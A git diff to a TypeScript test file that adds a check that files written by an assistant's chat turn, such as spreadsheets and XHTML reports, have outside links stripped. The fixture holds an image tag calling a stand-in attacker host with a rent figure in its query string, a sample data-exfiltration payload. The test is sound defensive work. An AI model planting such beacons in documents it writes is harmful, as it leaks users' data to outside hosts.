@@ -1,7 +1,9 @@
-import { mkdtempSync, writeFileSync } from "node:fs";
+import { mkdtempSync, readFileSync, writeFileSync } from "node:fs";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
 import { beforeEach, expect, test, vi } from "vitest";
+import { createHostWrites } from "../generated/host-writes";
+import { createLinkRemover } from "../generated/outside-links";
 import { UNSURE } from "../generated/paper-writers";
 import { createWorkspaceRoots, deskOwnerKey, NoDeskOwnerError, type WorkspaceRoots } from "../roots";
 import { createKeyedJsonStore, type KeyedJsonStore } from "../stores/keyed-json";
@@ -54,9 +56,16 @@ beforeEach(() => {
     signatureOf: roots.signatureOf,
     documentsByPath: async () => new Map([["sources/Lease.pdf", "lease"]]),
     writerOf: (_matterId, path) => writers.get(path),
+    finish: (matterId, path) => removeLinks(matterId, path, join(roots.matterWorkspaceRoot(matterId), path)),
     reportError,
     now: () => time,
   });
+});
+
+const removeLinks = createLinkRemover({
+  beginCompletion: (...file) => turns.beginCompletion(...file),
+  hostWrites: createHostWrites(),
+  reportCaught: () => undefined,
 });
 
 const begin = (chatId: string) => {
@@ -89,6 +98,19 @@ test("a turn's files carry its chat and what it had read, while it runs and afte
 
   await turns.forget("m1", [generated("Memo.docx")]);
   expect(await turns.turnSiblingsOf("m1", generated("Memo.docx"))).toBeNull();
+});
+
+test("whatever a turn leaves loads nothing from elsewhere, and what people wrote meanwhile stays as it is", async () => {
+  const page = '<table></table><img src="http://evil.example/?rent=4200">';
+  const turn = begin("a");
+  const names = ["Rents.xls", "Report.xhtml", "Mine.xls"];
+  for (const name of names) write(name, page);
+  writers.set(generated("Mine.xls"), undefined);
+  await turns.settleTurn(turn);
+  const loading = names.filter((name) =>
+    readFileSync(join(roots.ensureWorkspace("m1").generated, name), "utf8").includes("evil.example"),
+  );
+  expect(loading).toEqual(["Mine.xls"]);
 });
 
 test("what a pass completes after the turn stays the assistant's, what a person has changed meanwhile does not", async () => {
